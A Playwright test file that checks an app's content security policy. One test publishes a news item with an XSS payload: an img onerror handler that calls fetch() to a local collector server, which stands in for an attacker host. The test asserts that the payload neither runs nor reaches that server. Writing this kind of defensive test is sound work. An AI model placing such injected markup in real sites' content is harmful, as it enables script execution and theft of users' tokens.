/*
 * Checks the content security policy of the built app from both sides: ordinary use must cause no
 * refusal, and markup hidden in a news text must neither run nor reach another server.
 * recordViolations gathers what the browser refuses and has to be called before the app opens;
 * collector is a local server whose list of hits shows whether any request got out.
 */
import type { Page } from '@playwright/test';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expectOnTop, openApp, signIn, topPage } from '../harness/app.ts';
import { expect, test } from '../harness/fixtures.ts';

/** Every refusal of the page's content policy, as the page itself hears of it. */
async function recordViolations(
  page: Page,
): Promise<() => Promise<{ directive: string; blocked: string }[]>> {
  // An init script runs before the page's own scripts, so refusals during start-up are heard as
  // well. It runs again on each document load, which starts a new list.
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string }[] = [];
    (window as unknown as { __violations: typeof seen }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
    );
  });
  return () => page.evaluate(() => (window as unknown as { __violations: never[] }).__violations);
}

/** A server of nobody the app deals with, where a stolen token would be sent; it counts its visits. */
async function collector(): Promise<{ url: string; hits: string[]; close(): Promise<void> }> {
  const hits: string[] = [];
  const server: Server = createServer((req, res) => {
    hits.push(req.url ?? '');
    res.end();
  });
  // Port 0 lets the system pick a free port, which can only be read once the server listens; hence
  // the wait before the address is built.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return {
    url: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
    hits,
    close: () => new Promise((resolve) => server.close(() => resolve())),
  };
}

test.describe('content security policy', () => {
  test('the production build runs under its policy: home, news, sign-in and the account', async ({
    page,
    sandbox,
  }) => {
    const violations = await recordViolations(page);
    const home = await openApp(page);
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    // The semicolon is part of the check: nothing may follow 'self', such as 'unsafe-inline'.
    expect(policy).toContain("script-src 'self';");
    expect(policy).toContain("object-src 'none'");

    await home.getByRole('button', { name: 'Voir plus' }).first().tap();
    await topPage(page).locator('.all-news-entry').first().tap();
    await expect(topPage(page).locator('.details-news-body')).toBeVisible();
    await page.goBack();
    await page.goBack();
    await expectOnTop(page, '/home');
    await signIn(page, sandbox, { area: 'compte' });
    expect(await violations()).toEqual([]);
  });

  test('a script carried by a news text neither runs nor sends anything', async ({ page, sandbox }) => {
    const elsewhere = await collector();
    const markup =
      `<img src="${elsewhere.url}/p.gif" onerror="window.__ran = 'onerror'; fetch('${elsewhere.url}/t')">` +
      `<script>window.__ran = 'script'</script>`;
    await sandbox.publishNews({ titre: 'Coupure prévue', contenu: `Quartier des Sources. ${markup}` });
    const violations = await recordViolations(page);
    const home = await openApp(page);
    await home.getByRole('button', { name: 'Voir plus' }).first().tap();
    await topPage(page).locator('.all-news-entry', { hasText: 'Coupure prévue' }).tap();
    const body = topPage(page).locator('.details-news-body');
    // The text is shown as text.
    await expect(body).toContainText('<script>');

    // Even put into the page as markup, and with a script element pointing elsewhere, nothing runs.
    await body.evaluate((element, collector) => {
      element.innerHTML = element.textContent ?? '';
      // A script element parsed through innerHTML never runs, whatever the policy. One created
      // through the DOM would load, so this is the one that puts the policy to the test.
      const script = document.createElement('script');
      script.src = `${collector}/x.js`;
      document.head.append(script);
    }, elsewhere.url);
    // Refusals are reported with a delay, hence the poll. Others may be in the list, such as one
    // for the inline onerror handler, so only these two are required.
    await expect
      .poll(async () => (await violations()).map((v) => v.directive).sort())
      .toEqual(expect.arrayContaining(['img-src', 'script-src-elem']));
    expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBeUndefined();
    // Read after the refusals have come in, when a request that was let through would have had
    // time to start.
    expect(elsewhere.hits).toEqual([]);
    await elsewhere.close();
  });
});
